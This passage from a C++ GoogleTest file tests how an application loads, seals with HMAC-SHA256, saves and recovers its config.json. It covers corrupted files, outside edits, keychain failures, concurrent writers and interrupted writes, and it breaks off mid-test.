// Loading and saving config.json: the seal, broken files, snapshots, interrupted saves and
// files read again after failing at start.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/wait.h>

#include "config_env.h"
#include "core/identity.h"
#include "core/log.h"
#include "core/seal.h"

namespace marrowvane_core::config::test {
namespace {

constexpr std::string_view kPeerId = "b7c1e0aa90f2d3c4b5a6978812345678b7c1e0aa90f2d3c4b5a6978812345678";

// Builds load options whose identity callback ignores the folder it is given and returns id, so a
// load never touches a real key file. The default is kPeerId. The lambda captures id by value, so
// the options stay usable after the caller's string is gone.
Config::LoadOptions with_identity(std::string id = std::string(kPeerId)) {
  Config::LoadOptions o;
  o.identity = [id](const fs::path&) -> Result<std::string> { return id; };
  return o;
}

// Records which steps of an atomic write were reached, without failing any.
struct StepRecorder {
  // Each step the atomic writer reports, in the order it reports them. An empty list means the
  // save reached no write step at all.
  std::vector<files::WriteStep> steps;
  StepRecorder() {
    // Installs a write hook that returns false for every step, so no step is failed and the hook
    // only records. It captures this, so the recorder must outlive any save it watches; each test
    // keeps it in scope around its saves.
    files::testing::set_write_fault([this](files::WriteStep s) {
      steps.push_back(s);
      return false;
    });
  }
  // Clears the hook so that later saves in the same process write normally.
  ~StepRecorder() { files::testing::set_write_fault(nullptr); }
  bool wrote() const { return !steps.empty(); }
};

// Sets the log filter for its scope. On leaving, it sets "warn" rather than putting back whatever
// filter was there before. Tests that must capture info-level lines, such as a logged self-pairing
// drop, hold one of these around the call.
class ScopedLogFilter {
 public:
  explicit ScopedLogFilter(std::string_view filter) { log::set_filter(filter); }
  ~ScopedLogFilter() { log::set_filter("warn"); }
};

class ConfigStore : public ConfigTest {
 protected:
  // A settings file written by this program: loaded once, changed, saved.
  Config saved_sample() {
    // The first load writes defaults and adopts the identity. Its ids are copied into the sample
    // so the saved file holds the ids a real run would hold, and a later load finds nothing new to
    // adopt.
    Config c = Config::load(with_identity());
    Config s = sample_config();
    s.device_id = c.device_id;
    s.legacy_device_id = c.legacy_device_id;
    // EXPECT rather than ASSERT, because a fatal assertion cannot be used in a helper that returns
    // a value. A failed save is reported and the test carries on.
    EXPECT_TRUE(s.save());
    return s;
  }
  // What a restart sees: registries empty, the distrust flag clear.
  void restart() { testing::reset_registries(); }
};

// ---- Loading without a seal (a folder of its own) ----

TEST_F(ConfigStore, FirstLoadWritesDefaultsAndAdoptsTheIdentity) {
  // No file exists yet, so this load writes defaults and then replaces the fresh id with the
  // injected one.
  Config c = Config::load(with_identity());
  EXPECT_EQ(c.device_id, kPeerId);
  ASSERT_TRUE(c.legacy_device_id);
  // 36 characters is the length of a hyphenated textual UUID, so the id made for the defaults is
  // kept as the legacy id.
  EXPECT_EQ(c.legacy_device_id->size(), 36u) << "the fresh UUID is kept as the earlier id";
  // The bytes written during load parse back equal to the in-memory config, so nothing was changed
  // after the last write.
  auto on_disk = Config::deserialize(read_text(config_file()));
  ASSERT_TRUE(on_disk);
  EXPECT_EQ(*on_disk, c);
  EXPECT_FALSE(fs::exists(seal_file())) << "a folder named by MARROWVANE_CONFIG_DIR has no seal";
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  // Zero keychain reads: a load in an override folder does not consult the keychain.
  EXPECT_EQ(keychain_->gets(), 0u);

  // With the registries cleared, the same file loads equal, so a second start adopts nothing and
  // moves no ids.
  restart();
  Config again = Config::load(with_identity());
  EXPECT_EQ(again, c);
}

TEST_F(ConfigStore, HandEditInAFolderOfItsOwnIsBelieved) {
  saved_sample();
  std::string text = read_text(config_file());
  // The 9 characters replaced are "echo in" with its two quotes. No seal exists in an override
  // folder, so the hand edit loads as written.
  text.replace(text.find("\"echo in\""), 9, "\"echo changed\"");
  write_text(config_file(), text);
  restart();
  Config c = Config::load(with_identity());
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_EQ(c.enter_command, "echo changed");
  EXPECT_EQ(c.paired.size(), 2u);
}

TEST_F(ConfigStore, BrokenFilesAreSetAsideAndKeptWhole) {
  // Each case is unreadable in a different way: empty, cut short, not JSON, a wrong type, a
  // duplicated key, numbers too large for their fields (4294967296 is 2^32, beyond a 16-bit port),
  // and a name one MiB long.
  const std::string cases[] = {
      "",
      "{\"device_id\": \"a\", \"paired\": {",
      "this is not JSON",
      R"({"enabled": "yes"})",
      R"({"enabled": true, "enabled": false})",
      R"({"max_clipboard_mb": 99999999999999999999999999})",
      R"({"proxy_port": 4294967296})",
      std::string("{\"device_name\": \"") + std::string(1 << 20, 'x') + "\", \"dead_corners\": 300}",
  };
  // n indexes the case and picks the name its set-aside copy is expected under.
  int n = 0;
  for (const auto& bytes : cases) {
    SCOPED_TRACE(n);
    write_text(config_file(), bytes);
    log::Capture capture;
    // Clears the registries between cases, so a guard or flag left by one case does not carry into
    // the next.
    restart();
    Config c = Config::load();
    // Set-aside names count up and earlier copies stay in the folder. The first copy is
    // config.json.broken, then .2, .3 and so on. So case 1 expects config.json.broken.2 and case 7
    // expects config.json.broken.8.
    fs::path aside = folder_ / (n == 0 ? std::string("config.json.broken") : "config.json.broken." + std::to_string(n + 1));
    ASSERT_TRUE(fs::exists(aside)) << aside;
    EXPECT_EQ(read_text(aside), bytes) << "the original bytes are kept";
    EXPECT_TRUE(capture.contains("is unreadable")) << "a clear log line";
    EXPECT_TRUE(capture.contains("starting fresh, the old file is at " + aside.string()));
    // 1080 is the port a fresh start gives, showing that none of the broken bytes were used.
    EXPECT_EQ(c.proxy_port, 1080);
    // A file that was moved aside is not guarded: the next save may write config.json freely.
    EXPECT_FALSE(testing::is_guarded(config_file()));
    // The fresh start saves normally.
    EXPECT_TRUE(c.save());
    ++n;
  }
}

// Something in config.json's place that is not a regular file (a FIFO would hang the start for
// ever, a link to /dev/zero would take all memory) is reported and left alone.
TEST_F(ConfigStore, NonRegularFileIsReportedAndGuarded) {
  // mkfifo does not create parent folders, so the folder must exist first.
  fs::create_directories(folder_);
  // Opening a FIFO for reading blocks until a writer appears, so the loader must check the file
  // type before it opens the path.
  ASSERT_EQ(::mkfifo(config_file().c_str(), 0600), 0);
  log::Capture capture;
  Config c = Config::load(with_identity());
  EXPECT_TRUE(capture.contains("config at " + config_file().string() + " could not be read (" + config_file().string() +
                               " is not a regular file); running with defaults and leaving it untouched"));
  // Guarded means the path is left as it is: neither read again nor replaced by saves.
  EXPECT_TRUE(testing::is_guarded(config_file()));
  EXPECT_EQ(c.device_id, kPeerId);
  // Still a FIFO after the load: nothing was moved aside or written in its place.
  EXPECT_EQ(fs::status(config_file()).type(), fs::file_type::fifo);
}

// Compare with BrokenFilesAreSetAsideAndKeptWhole: here the broken file cannot be moved, so it
// stays guarded.
TEST_F(ConfigStore, BrokenFileThatCannotBeMovedIsNeverWrittenOver) {
  write_text(config_file(), "{broken");
  // Fills all ten set-aside names (.broken, then .2 to .10), so the broken file has nowhere to go.
  // The log line reports the limit of 10 copies.
  for (int i = 1; i <= 10; ++i)
    write_text(folder_ / (i == 1 ? std::string("config.json.broken") : "config.json.broken." + std::to_string(i)), "x");
  log::Capture capture;
  Config c = Config::load(with_identity());
  EXPECT_TRUE(capture.contains("could not be moved aside (10 copies set aside already)"));
  EXPECT_TRUE(testing::is_guarded(config_file()));
  // The save is refused rather than replacing bytes that could not be read, and the broken text is
  // left exactly as it was.
  auto s = c.save();
  ASSERT_FALSE(s);
  EXPECT_EQ(s.error().message(), config_file().string() + " could not be read at start, and is not written over");
  EXPECT_EQ(read_text(config_file()), "{broken");
}

TEST_F(ConfigStore, SelfPairingIsDroppedAtLoad) {
  // A file whose paired map lists this computer under its own id, beside one other peer.
  write_text(config_file(), std::string(R"({"device_id": ")") + std::string(kPeerId) +
                                R"(", "paired": {")" + std::string(kPeerId) + R"(": {"name": "me"}, "x": {"name": "X"}}})");
  // Load drops the self entry and writes the result back, so the file on disk also holds one peer.
  Config c = Config::load(with_identity());
  EXPECT_EQ(c.paired.size(), 1u);
  EXPECT_TRUE(c.paired.count("x"));
  auto on_disk = Config::deserialize(read_text(config_file()));
  ASSERT_TRUE(on_disk);
  EXPECT_EQ(on_disk->paired.size(), 1u);
}

TEST_F(ConfigStore, IdentityFailureKeepsTheSettings) {
  Config::LoadOptions o;
  // fail(...) produces an error result, standing for a key file that cannot be used.
  o.identity = [](const fs::path&) -> Result<std::string> { return fail("the key file is damaged"); };
  log::Capture capture;
  Config c = Config::load(o);
  EXPECT_TRUE(capture.contains("no usable key file: the key file is damaged"));
  // The settings load anyway. The failure is logged, and the id stays the 36-character UUID made
  // for the defaults.
  EXPECT_EQ(c.device_id.size(), 36u);
}

TEST_F(ConfigStore, DetailedLogIsPeekedWithoutLoading) {
  struct Case {
    const char* text;
    bool want;
  };
  // Only a JSON object whose detailed_log is the literal true answers true. The number 1, an array
  // at the top level and truncated JSON all give false, and other keys in the object do not
  // matter.
  const Case cases[] = {{R"({"detailed_log": true})", true},      {R"({"detailed_log": false})", false},
                        {R"({"detailed_log": 1})", false},        {R"([true])", false},
                        {R"({"detailed_log": true)", false},      {R"({"other": true, "detailed_log": true})", true}};
  // With no file written yet, the answer is false.
  EXPECT_FALSE(Config::wants_detailed_log());
  for (const auto& c : cases) {
    write_text(config_file(), c.text);
    EXPECT_EQ(Config::wants_detailed_log(), c.want) << c.text;
  }
}

// ---- Saving ----

TEST_F(ConfigStore, UnchangedSaveWritesNothing) {
  // After saved_sample, the file on disk holds exactly what c holds.
  Config c = saved_sample();
  StepRecorder rec;
  // Saving unchanged content reaches no write step. Changing one field makes the next save write.
  ASSERT_TRUE(c.save());
  EXPECT_FALSE(rec.wrote());
  c.labs = true;
  ASSERT_TRUE(c.save());
  EXPECT_TRUE(rec.wrote());
}

TEST_F(ConfigStore, SameBytesAreWrittenAgainAfterAnOutsideTouch) {
  Config c = saved_sample();
  auto t = fs::last_write_time(config_file());
  // Setting the modification time back an hour makes the same bytes be written again. The skip
  // depends on the file looking untouched since the last save, not only on the bytes matching.
  fs::last_write_time(config_file(), t - std::chrono::hours(1));
  StepRecorder rec;
  ASSERT_TRUE(c.save());
  EXPECT_TRUE(rec.wrote());
}

TEST_F(ConfigStore, LaterSnapshotsWin) {
  Config c = saved_sample();
  c.proxy_port = 5000;
  // Each snapshot copies the settings with a stamp, and a later snapshot gets a larger stamp.
  Snapshot first = c.snapshot();
  c.proxy_port = 6000;
  Snapshot second = c.snapshot();
  EXPECT_GT(second.stamp(), first.stamp());
  ASSERT_TRUE(second.save());
  // Saving the overtaken snapshot returns success but writes nothing, so 6000 stays on disk.
  ASSERT_TRUE(first.save()) << "an overtaken snapshot is not an error";
  EXPECT_EQ(Config::deserialize(read_text(config_file()))->proxy_port, 6000);
  // A plain save is never overtaken.
  c.proxy_port = 7000;
  // A plain save writes whatever stamp has been saved before.
  ASSERT_TRUE(c.save());
  EXPECT_EQ(Config::deserialize(read_text(config_file()))->proxy_port, 7000);
  // And the stamp stays: the older snapshot is still refused.
  ASSERT_TRUE(first.save());
  EXPECT_EQ(Config::deserialize(read_text(config_file()))->proxy_port, 7000);
}

TEST_F(ConfigStore, SavesWithoutAFolderFail) {
  // Unsetting both variables leaves only the user database. If that still yields a home folder,
  // Config::dir() succeeds and the test is skipped.
  env_.set("MARROWVANE_CONFIG_DIR", std::nullopt);
  env_.set("HOME", std::nullopt);
  if (Config::dir()) GTEST_SKIP() << "the user database still gives a home folder";
  // default_() builds the defaults without loading, so no folder is made beforehand.
  EXPECT_EQ(Config::default_().save().error().message(), "no config directory available");
}

TEST_F(ConfigStore, MissingFolderIsCreatedByTheFirstWrite) {
  // None of a, b or c exists before the save, so the save creates every missing level.
  env_.set("MARROWVANE_CONFIG_DIR", (scratch_ / "a" / "b" / "c").string());
  ASSERT_TRUE(Config::default_().save());
  EXPECT_TRUE(fs::exists(scratch_ / "a" / "b" / "c" / "config.json"));
}

// ---- The seal (the default folder, a key in the keychain) ----

class SealedStore : public ConfigStore {
 protected:
  // Every test here runs in the default folder, where saves are sealed with a key kept in the
  // keychain.
  void SetUp() override {
    ConfigStore::SetUp();
    use_default_dir();
  }
  // Returns nullopt when the keychain holds nothing under the seal account.
  std::optional<seal::Key> stored_key() const {
    auto k = keychain_->peek(keychain::kService, keychain::kConfigSealAccount);
    if (!k) return std::nullopt;
    return seal::Key::from_bytes(*k);
  }
};

TEST_F(SealedStore, FirstRunMakesAKeyAndSealsBothWrites) {
  // is_default_dir treats a trailing slash as the same folder, and any other folder as not the
  // default.
  ASSERT_EQ(Config::dir(), folder_);
  EXPECT_TRUE(is_default_dir(folder_));
  EXPECT_TRUE(is_default_dir(folder_.string() + "/"));
  EXPECT_FALSE(is_default_dir(scratch_ / "cfg"));

  StepRecorder rec;
  // This first load writes twice: once with the defaults, then again after the identity is
  // adopted.
  Config c = Config::load(with_identity());
  auto key = stored_key();
  ASSERT_TRUE(key) << "a 32-byte key is kept in the keychain";
  std::string final_bytes = read_text(config_file());
  // Rebuilds the first write: before adoption, device_id was the fresh UUID and there was no
  // legacy id.
  Config first = c;
  first.device_id = *c.legacy_device_id;
  first.legacy_device_id.reset();
  json::Writer w(true);
  Config::serialize(w, first);
  std::string seal_text = read_text(seal_file());
  // The seal file has one hex HMAC-SHA256 line per write, the final bytes first and the first
  // write's bytes second. Each line is taken over the exact bytes written.
  EXPECT_EQ(seal_text, seal::to_hex(seal::hmac_sha256(*key, final_bytes)) + "\n" +
                           seal::to_hex(seal::hmac_sha256(*key, w.str())) + "\n");

  restart();
  Config again = Config::load(with_identity());
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_EQ(again, c);
}

TEST_F(SealedStore, OutsideEditIsNoticed) {
  saved_sample();
  std::string text = read_text(config_file());
  // The 18 characters are "proxy_port" in quotes, a colon, a space and 1081. The seal is left
  // unchanged, so it no longer matches the file.
  text.replace(text.find("\"proxy_port\": 1081"), 18, "\"proxy_port\": 1099");
  write_text(config_file(), text);

  restart();
  log::Capture capture;
  Config c = Config::load(with_identity());
  // A distrusted load clears the peers, the enter and exit commands, internet sharing and open
  // ports. It keeps the other fields as the file gives them.
  EXPECT_TRUE(CONFIG_DISTRUSTED);
  EXPECT_TRUE(capture.contains("config.json was changed by something other than Marrowvane"));
  EXPECT_TRUE(c.paired.empty());
  EXPECT_TRUE(c.enter_command.empty());
  EXPECT_TRUE(c.exit_command.empty());
  EXPECT_FALSE(c.share_internet);
  EXPECT_TRUE(c.open_ports.empty());
  EXPECT_EQ(c.proxy_port, 1099) << "the rest of the file is kept";
  EXPECT_EQ(c.hotkeys.size(), 2u);

  // What was kept is saved and sealed: the next start believes it.
  restart();
  // The distrusted load saved and sealed what it kept, so the next start trusts it.
  Config next = Config::load(with_identity());
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_EQ(next, c);
}

TEST_F(SealedStore, MissingSealIsNotBelieved) {
  saved_sample();
  // In the default folder, a key with no seal file counts as an outside change.
  fs::remove(seal_file());
  restart();
  Config c = Config::load(with_identity());
  EXPECT_TRUE(CONFIG_DISTRUSTED);
  EXPECT_TRUE(c.paired.empty());
}

// The bytes come from an override folder, where nothing is sealed, and are copied into the default
// folder, whose keychain has no key yet. A key is then made and seals the file as it stands. In
// MissingSealIsNotBelieved, by contrast, a key already existed.
TEST_F(SealedStore, NewKeyTakesOnTheFileAsItStands) {
  use_override_dir();
  Config s = saved_sample();
  std::string bytes = read_text(config_file());
  use_default_dir();
  write_text(config_file(), bytes);
  restart();
  Config c = Config::load(with_identity());
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_EQ(c.paired, s.paired);
  auto key = stored_key();
  ASSERT_TRUE(key);
  EXPECT_TRUE(seal::check(*key, read_text(config_file()), read_text(seal_file())));
}

TEST_F(SealedStore, KeychainTroubleMeansNothingIsWrittenUnsealed) {
  struct Case {
    const char* name;
    std::function<void(keychain::MemoryKeychain&)> setup;
    const char* log;
  };
  // A 31-byte key is one short of the 32 bytes a key needs. The second case has the keychain
  // refuse reads.
  const Case cases[] = {
      {"short key", [](auto& k) { k.put(keychain::kService, keychain::kConfigSealAccount, std::string(31, 'k')); },
       "the config's seal key in the keychain is not one; the config is not saved this run"},
      {"read refused", [](auto& k) { k.fail_gets("locked"); }, "the keychain would not give config seal (locked)"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Gives each case a fresh keychain. The old scope is released before the new one is installed,
    // so two scopes never overlap.
    keychain_ = std::make_shared<keychain::MemoryKeychain>();
    scoped_keychain_.reset();
    scoped_keychain_ = std::make_unique<keychain::ScopedKeychain>(keychain_);
    c.setup(*keychain_);
    // An empty folder makes each case a first run.
    fs::remove_all(folder_);
    restart();
    log::Capture capture;
    Config loaded = Config::load(with_identity());
    EXPECT_TRUE(capture.contains(c.log));
    EXPECT_EQ(loaded.device_id, kPeerId) << "the run goes on with its settings";
    // Unlike the no-keychain case, the first load here writes nothing at all.
    EXPECT_FALSE(fs::exists(config_file()));
    auto s = loaded.save();
    ASSERT_FALSE(s);
    EXPECT_EQ(s.error().message(), "the keychain could not be read at start, and the config is not written unsealed");
    EXPECT_FALSE(fs::exists(config_file()));
  }
}

// With no keychain at all the settings are still kept, unsealed, rather than lost at every exit.
TEST_F(SealedStore, NoKeychainSavesWithoutASeal) {
  // An unavailable keychain does not answer at all. That differs from one that answers and
  // refuses, above, and here saves go ahead without a seal.
  keychain_->set_unavailable(true);
  fs::remove_all(folder_);
  restart();
  log::Capture capture;
  Config loaded = Config::load(with_identity());
  EXPECT_TRUE(capture.contains("no keychain answers"));
  ASSERT_TRUE(fs::exists(config_file()));
  loaded.proxy_port = 4242;
  ASSERT_TRUE(loaded.save());
  EXPECT_FALSE(fs::exists(seal_file()));
  restart();
  Config again = Config::load(with_identity());
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_EQ(again.proxy_port, 4242);
}

// Two processes saving one folder at once (a second copy, a window beside a core): every read
// of config.json sees a whole file, no save fails, and the seal still vouches for the result.
TEST_F(SealedStore, TwoProcessesSavingAtOnce) {
  Config base = saved_sample();
  ASSERT_FALSE(base.paired.empty());
  ASSERT_TRUE(fs::exists(seal_file()));
  constexpr int kSaves = 60;
  std::vector<pid_t> children;
  for (int who = 0; who < 2; ++who) {
    // Forks two writers. Each saves 60 times, with its own name and port 2000+i, starting from the
    // same sealed base.
    pid_t pid = ::fork();
    ASSERT_GE(pid, 0);
    if (pid == 0) {
      // Counts failed saves. _exit ends the child without running the parent's test teardown or
      // exit handlers, and the exit code tells the parent whether any save failed.
      int failed = 0;
      for (int i = 0; i < kSaves; ++i) {
        Config c = base;
        c.device_name = fmt::format("writer {} save {}", who, i);
        c.proxy_port = static_cast<uint16_t>(2000 + i);
        if (!c.save()) ++failed;
      }
      ::_exit(failed == 0 ? 0 : 1);
    }
    children.push_back(pid);
  }
  // Read under the writers' folder lock, the file and its seal must match at every moment.
  const auto key = stored_key();
  ASSERT_TRUE(key);
  int reads = 0, bad = 0, unsealed = 0;
  std::vector<int> codes;
  // Reads until both children have been reaped. Each pass takes the folder lock the writers use,
  // so it never sees a file whose seal has not been written yet.
  while (codes.size() < children.size()) {
    {
      auto lock = files::FolderLock::take(folder_);
      ASSERT_TRUE(lock);
      auto bytes = files::read(config_file());
      auto seal_text = files::read(seal_file());
      ++reads;
      if (!bytes || !Config::deserialize(*bytes)) ++bad;
      else if (!seal_text || !seal::check(*key, *bytes, *seal_text)) ++unsealed;
    }
    for (pid_t p : children) {
      int status = 0;
      // With WNOHANG, waitpid returns 0 while the child still runs, so the loop keeps reading. A
      // child that did not exit normally is recorded as -1.
      if (::waitpid(p, &status, WNOHANG) == p) codes.push_back(WIFEXITED(status) ? WEXITSTATUS(status) : -1);
    }
  }
  EXPECT_EQ(bad, 0) << "of " << reads << " reads";
  EXPECT_EQ(unsealed, 0) << "of " << reads << " reads";
  // Reap order can differ, but both codes must be 0, so the order does not matter.
  EXPECT_EQ(codes, (std::vector<int>{0, 0})) << "every save succeeded";

  restart();
  Config after = Config::load(with_identity());
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_EQ(after.paired, base.paired);
  // Each writer's last save uses port 2000 + 59 = 2059, so whichever finished last leaves 2059.
  EXPECT_EQ(after.proxy_port, 2000 + kSaves - 1);
  // No temporary file is left.
  for (const auto& e : fs::directory_iterator(folder_))
    EXPECT_EQ(e.path().filename().string().find(".tmp"), std::string::npos) << e.path();
}

// Runs with and without a keychain, in either order, lose no pairing and no setting, and an
// outside edit is still caught once the keychain answers. The identity is the real one, kept in
// the same keychain.
class KeychainComesAndGoes : public SealedStore {
 protected:
  // One restart with the keychain present or away. The identity comes from
  // identity::load_or_create in the folder load passes in, so it lives in the same keychain.
  Config run(bool keychain) {
    restart();
    keychain_->set_unavailable(!keychain);
    Config::LoadOptions o;
    o.identity = [](const fs::path& folder) -> Result<std::string> {
      auto key = identity::load_or_create(folder);
      if (!key) return fail(std::move(key.error()));
      return key->id();
    };
    return Config::load(o);
  }
  static void pair(Config& c, const std::string& id) {
    c.paired[id] = Paired{"Laptop " + id, std::nullopt, false, false, 1'700'000'000'000};
  }
};

// A sealed folder is loaded while the keychain is away, and then again after it returns.
TEST_F(KeychainComesAndGoes, ARunWithoutItKeepsTheSealedFile) {
  Config first = run(true);
  pair(first, "peer-a");
  ASSERT_TRUE(first.save());
  const std::string sealed_bytes = read_text(config_file());
  const std::string seal_bytes = read_text(seal_file());

  log::Capture capture;
  Config away = run(false);
  // Held: the folder was sealed and the key cannot be reached, so this run's saves are refused.
  // The file still loads for use.
  EXPECT_TRUE(capture.contains("config.json was sealed by an earlier run: changes made this run are not saved"));
  EXPECT_TRUE(CONFIG_HELD);
  // load_notes() holds exactly one entry, the held note.
  EXPECT_EQ(load_notes(), std::vector<std::string>{std::string(kHeldNote)});
  EXPECT_EQ(away.paired, first.paired);
  EXPECT_EQ(away.device_id, first.device_id) << "no new identity is made while the keychain is away";
  away.device_name = "Renamed";
  auto s = away.save();
  ASSERT_FALSE(s);
  EXPECT_EQ(s.error().message(), seal::kHeldText);
  // The refused save left both the file and its seal byte for byte as they were.
  EXPECT_EQ(read_text(config_file()), sealed_bytes);
  EXPECT_EQ(read_text(seal_file()), seal_bytes);

  // Nothing was written while the keychain was away, so the old seal still matches and the load
  // equals the first run.
  Config back = run(true);
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_FALSE(CONFIG_HELD);
  EXPECT_EQ(back, first);
}

TEST_F(KeychainComesAndGoes, AFirstRunWithoutItIsTakenOnAndStillGuarded) {
  // With no keychain and no seal in the folder, nothing is held and saves go ahead unsealed.
  Config first = run(false);
  EXPECT_FALSE(CONFIG_HELD) << "nothing was ever sealed here";
  pair(first, "peer-a");
  ASSERT_TRUE(first.save());
  EXPECT_FALSE(fs::exists(seal_file()));

  // Once the keychain answers, it takes the unsealed file on with the same identity and seals it.
  Config keyed = run(true);
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_EQ(keyed, first) << "the same identity, moved into the keychain, and the same settings";
  keyed.device_name = "Renamed";
  pair(keyed, "peer-b");
  ASSERT_TRUE(keyed.save());

  // Now that the folder is sealed, a run without the keychain is held.
  Config away = run(false);
  EXPECT_TRUE(CONFIG_HELD);
  EXPECT_EQ(away, keyed);

  Config back = run(true);
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_EQ(back, keyed);

  // An edit made while the keychain is away is caught once it is back.
  std::string text = read_text(config_file());
  text.replace(text.find("\"Renamed\""), 9, "\"Changed\"");
  write_text(config_file(), text);
  // A held run has no key to check the seal with and does not rewrite the file, so the edit stays
  // until a keyed run finds that it does not match.
  run(false);
  Config caught = run(true);
  EXPECT_TRUE(CONFIG_DISTRUSTED);
  EXPECT_TRUE(caught.paired.empty());
  EXPECT_EQ(caught.device_name, "Changed");
}

// What the keychain of a desktop without a default keyring says when asked to keep an item.
constexpr std::string_view kNoLoginKeyring = "Object does not exist at path \"/org/freedesktop/secrets/collection/login\"";

// Counts records that contain text, at most one per record, so a line logged twice counts as 2.
size_t count_of(const log::Capture& capture, std::string_view text) {
  size_t n = 0;
  for (const auto& r : capture.records()) n += r.message.find(text) != std::string::npos;
  return n;
}

// A keychain that answers but keeps nothing (GNOME Keyring started by the bus outside GNOME, with
// no login keyring) in a folder never sealed: the settings are saved unsealed, said once at
// start, and survive every restart; a keychain that keeps items later takes the file on.
TEST_F(KeychainComesAndGoes, OneThatKeepsNothingStillKeepsTheSettings) {
  // Reads still answer, but every attempt to store an item fails with this message.
  keychain_->fail_sets(std::string(kNoLoginKeyring));
  log::Capture capture;
  Config first = run(true);
  EXPECT_EQ(count_of(capture, fmt::format("the keychain would not keep config seal ({}); the config is saved "
                                          "without a seal",
                                          kNoLoginKeyring)),
            1u);
  EXPECT_FALSE(capture.contains("not saved this run"));
  // An empty refusal: nothing was ever sealed here, so saves are not refused.
  EXPECT_FALSE(seal::SealKeys::refusal(folder_));
  ASSERT_TRUE(fs::exists(config_file())) << "the first start writes the file";
  EXPECT_FALSE(fs::exists(seal_file()));
  pair(first, "peer-a");
  first.open_ports.insert(8080);
  ASSERT_TRUE(first.save());

  Config again = run(true);
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_FALSE(CONFIG_HELD);
  EXPECT_EQ(again, first) << "paired, its ports open and its identity the same after a restart";
  again.device_name = "Renamed";
  ASSERT_TRUE(again.save());

  // Stores work again, so the next run makes a key and seals the file.
  keychain_->fail_sets(std::nullopt);
  Config keyed = run(true);
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_EQ(keyed, again);
  EXPECT_TRUE(fs::exists(seal_file())) << "a keychain that keeps the key takes the file on";
}

// A folder an earlier run sealed whose key the keychain no longer has and will not keep anew: the
// sealed file stays as it is, and the refusal says what to do; once the keychain keeps a key
// again the file is taken on as it stands.
TEST_F(KeychainComesAndGoes, OneThatStopsKeepingLeavesTheSealedFileAlone) {
  Config first = run(true);
  pair(first, "peer-a");
  ASSERT_TRUE(first.save());
  const std::string sealed_bytes = read_text(config_file());
  const std::string seal_bytes = read_text(seal_file());

  // The folder was sealed, but its key is removed and no new one can be stored.
  ASSERT_TRUE(keychain_->remove(keychain::kService, keychain::kConfigSealAccount));
  keychain_->fail_sets(std::string(kNoLoginKeyring));
  log::Capture capture;
  Config unkept = run(true);
  EXPECT_EQ(count_of(capture, fmt::format("the keychain would not keep config seal ({}), and config.json was sealed "
                                          "by an earlier run: changes made this run are not saved",
                                          kNoLoginKeyring)),
            1u);
  EXPECT_TRUE(capture.contains("remove " + seal_file().string() + " to keep the config unsealed"));
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_EQ(unkept.paired, first.paired);
  // The refusal for this folder is the unkept text, and the save below fails with the same text.
  EXPECT_EQ(seal::SealKeys::refusal(folder_), seal::kUnkeptText);
  unkept.device_name = "Renamed";
  auto s = unkept.save();
  ASSERT_FALSE(s);
  EXPECT_EQ(s.error().message(), seal::kUnkeptText);
  EXPECT_EQ(read_text(config_file()), sealed_bytes);
  EXPECT_EQ(read_text(seal_file()), seal_bytes);

  keychain_->fail_sets(std::nullopt);
  // With stores working, a new key takes the sealed file on as it stands, and the refusal is
  // cleared.
  Config back = run(true);
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_EQ(back, first);
  EXPECT_FALSE(seal::SealKeys::refusal(folder_));
}

// A save interrupted at any step leaves the old file or the new one, never a mix, and what is
// left is believed at the next start. A save writes the seal and then the file, each through
// the same steps, so every step is interrupted in both.
TEST_F(SealedStore, InterruptedSaveLeavesOldOrNew) {
  // The five steps each write goes through, in order. Occurrence 1 is the seal's write and
  // occurrence 2 is config.json's.
  const files::WriteStep steps[] = {files::WriteStep::Create, files::WriteStep::Write, files::WriteStep::Sync,
                                    files::WriteStep::Rename, files::WriteStep::SyncFolder};
  for (int occurrence : {1, 2}) {
    for (auto step : steps) {
      SCOPED_TRACE(fmt::format("step {} of write {}", static_cast<int>(step), occurrence));
      fs::remove_all(folder_);
      restart();
      Config old = saved_sample();
      std::string old_bytes = read_text(config_file());
      Config changed = old;
      changed.paired.erase("peer-0");
      changed.proxy_port = 4242;
      json::Writer w(true);
      Config::serialize(w, changed);
      std::string new_bytes = w.str();

      int seen = 0;
      // Fails the chosen step only on its occurrence-th report. seen counts reports of that step
      // alone.
      files::testing::set_write_fault([&](files::WriteStep s) { return s == step && ++seen == occurrence; });
      EXPECT_FALSE(changed.save());
      files::testing::set_write_fault(nullptr);

      std::string now = read_text(config_file());
      // Even when the seal's write finished and config.json's did not, the old file loads trusted,
      // so the seal written first still vouches for the old bytes.
      EXPECT_TRUE(now == old_bytes || now == new_bytes);
      // Only a stop after the file's own rename leaves the new file.
      EXPECT_EQ(now == new_bytes, step == files::WriteStep::SyncFolder && occurrence == 2);

      restart();
      Config after = Config::load(with_identity());
      EXPECT_FALSE(CONFIG_DISTRUSTED) << "the seal still vouches for what is on disk";
      EXPECT_EQ(after, now == new_bytes ? changed : old);
    }
  }
}

// ---- Reading again a file that failed to read at start ----

class ReadAgain : public ConfigStore {
 protected:
  // config.json is a folder at start, so reading it fails with something other than "not found".
  Config load_unreadable() {
    // A directory at config.json's path makes the read fail with something other than "not found".
    fs::create_directories(config_file());
    log::Capture capture;
    Config c = Config::load(with_identity());
    EXPECT_TRUE(capture.contains("could not be read"));
    EXPECT_TRUE(testing::is_guarded(config_file()));
    return c;
  }
  void replace_with(std::string_view text) {
    // remove_all, because the path may still be the directory made at start.
    fs::remove_all(config_file());
    write_text(config_file(), text);
  }
};

TEST_F(ReadAgain, TakesTheFileOnKeepingWhatTheRunLearnt) {
  Config running = load_unreadable();
  // The guard refuses saves while the file is unreadable.
  EXPECT_FALSE(running.save());
  EXPECT_FALSE(Config::read_again_from(folder_)) << "still unreadable";
